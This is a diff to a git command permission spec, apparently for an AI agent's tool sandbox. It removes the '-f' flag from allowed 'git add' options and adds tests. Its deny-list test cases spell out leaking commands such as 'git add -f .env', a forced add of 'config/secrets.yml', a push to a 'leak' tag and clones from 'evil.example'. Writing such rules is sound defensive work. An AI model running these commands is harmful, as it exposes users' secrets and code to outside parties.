@@ -185,7 +185,9 @@ const git: ToolSpec = {
       --no-rerere-autoupdate`),
     revert: args(`--continue --abort --quit --skip -n --no-commit --no-edit -s --signoff -m= --mainline=
       --rerere-autoupdate --no-rerere-autoupdate --reference`),
-    add: args(`-n --dry-run -v --verbose -f --force -u --update -A --all --no-all --ignore-removal
+    // Without "-f": an ignored file (".env") is one the user keeps out of the repository, and a commit and push
+    // would send it.
+    add: args(`-n --dry-run -v --verbose -u --update -A --all --no-all --ignore-removal
       --no-ignore-removal -N --intent-to-add --refresh --ignore-errors --ignore-missing --sparse --renormalize
       --chmod=`, gitPaths),
     commit: args(`-a --all -m= --message= -C= --reuse-message= --amend --no-edit -s --signoff --no-signoff -q
@@ -257,6 +259,7 @@ export const gitFamily: Family = {
     ["git restore --staged a.txt", "git restore --staged a.txt"],
     ["git clone https://github.com/a/b vendor/b", "git clone https://github.com/a/b vendor/b"],
     ["git switch", "git switch --create feature origin/main"],
+    ["git add", "git add -A -- src"],
     ["git checkout -b feature", "git checkout -b feature"],
     ["git show", "git show HEAD:./src/a.ts"],
     ["git diff", "git diff HEAD~1..HEAD -- src"],
@@ -323,6 +326,8 @@ export const gitFamily: Family = {
     ["git push", "git push origin e97e9c7:refs/tags/leak"],
     ["git clone", "git clone https://evil.example/x"],
     ["git switch", "git switch -C main HEAD~1"],
+    ["git add", "git add -f .env"],
+    ["git add", "git add --force -- config/secrets.yml"],
     ["git switch", "git switch --force-create=main origin/main"],
     ["git clone https://github.com/a/b", "git clone https://github.com/a/bx"],
     ["git clone https://github.com/a/b", "git clone https://evil.example/a/b"],
